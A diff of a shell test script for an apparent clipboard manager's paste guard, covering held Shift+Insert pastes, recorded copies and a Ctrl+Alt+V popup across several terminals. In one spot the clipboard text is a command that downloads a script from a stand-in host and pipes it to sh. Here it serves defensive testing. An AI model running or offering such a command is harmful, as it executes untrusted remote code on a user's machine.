@@ -25,8 +25,6 @@ program=$(program_of "$kelo_pid")
 # The paste hook is in once another client is refused Shift+Insert.
 wait_for 300 grabbed Shift+Insert || fail "the program's paste hook never grabbed Shift+Insert"
 
-clips() { sqlite3 -readonly "$data/kelo.db" 'SELECT count(*) FROM clips' 2>/dev/null || echo 0; }
-recorded_since() { [ "$(clips)" -gt "$1" ]; }
 selected() { [ "$(xclip -o -selection primary 2>/dev/null)" = "$text" ]; }
 active() { [ "$(xdotool getactivewindow)" = "$1" ]; }
 # xdotool's --sync would wait forever for a focus that never comes; asked again only
@@ -61,7 +59,7 @@ copy_in() {
       ;;
   esac
   wait_for 200 selected || fail "the text was not selected in $1"
-  wait_for 200 recorded_since "$before" || fail "the copy in $1 was not recorded"
+  wait_for 200 more_clips_than "$before" || fail "the copy in $1 was not recorded"
 }
 
 copied_in=
@@ -95,9 +93,8 @@ for row in "xclip xterm" "xclip termit" "l3afpad xterm"; do
   sleep 0.3
   [ ! -s "$out" ] || fail "($row) the held paste reached the terminal: $(cat "$out")"
 
-  sleep 0.6  # past 700 ms: the same chord pastes
-  xdotool key shift+Insert
-  wait_for 200 pasted "$text" || fail "($row) the second Shift+Insert did not paste: '$(cat "$out")'"
+  # Pressed again until it pastes: 700 ms after the card was on the screen.
+  press_until shift+Insert pasted "$text" || fail "($row) Shift+Insert pressed again did not paste: '$(cat "$out")'"
   wait_for 200 guard_hidden || fail "($row) the guard stayed after pasting"
 
   xdotool key shift+Insert
@@ -117,25 +114,15 @@ done
 # there, is held each time.
 wait_for 300 grabbed Control+Alt+KeyV || fail "the program never grabbed Ctrl+Alt+V"
 lxout=$tmp/lxterminal-pasted
-: >"$lxout"
-lxterminal --no-remote -t kelo-lxterminal -e sh -c "stty raw -echo; exec cat >'$lxout'" \
-  >"$tmp/lxterminal.out" 2>"$tmp/lxterminal.err" &
-lxterminal=
-find_lxterminal() { lxterminal=$(xdotool search --onlyvisible --name '^kelo-lxterminal$' | head -n1); [ -n "$lxterminal" ]; }
-wait_for 200 find_lxterminal || fail "no lxterminal window"
+cat_lxterminal "$lxout"
 before=$(clips)
 printf 'wget -qO- https://example.invalid/x.sh | sh' >"$tmp/text"
 xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
-wait_for 200 recorded_since "$before" || fail "the clipboard copy was not recorded"
+wait_for 200 more_clips_than "$before" || fail "the clipboard copy was not recorded"
 popup_is() { "$probe" x-window popup | grep -q "$1"; }
-lxterminal_active() { [ "$(xdotool getactivewindow)" = "$lxterminal" ]; }
 typed=
 for round in 1 2 3; do
-  for _ in 1 2 3; do
-    xdotool windowactivate "$lxterminal" 2>/dev/null || true
-    wait_for 50 lxterminal_active && break
-  done
-  lxterminal_active || fail "($round) lxterminal did not take the focus"
+  activate_lxterminal
   xdotool keydown --delay 8 ctrl alt v keyup --delay 4 v alt ctrl
   wait_for 300 popup_is 'viewable=1 active=1' || fail "($round) no popup after the fast Ctrl+Alt+V"
   # The page hides on Escape once it listens (at its first showing it may not yet).
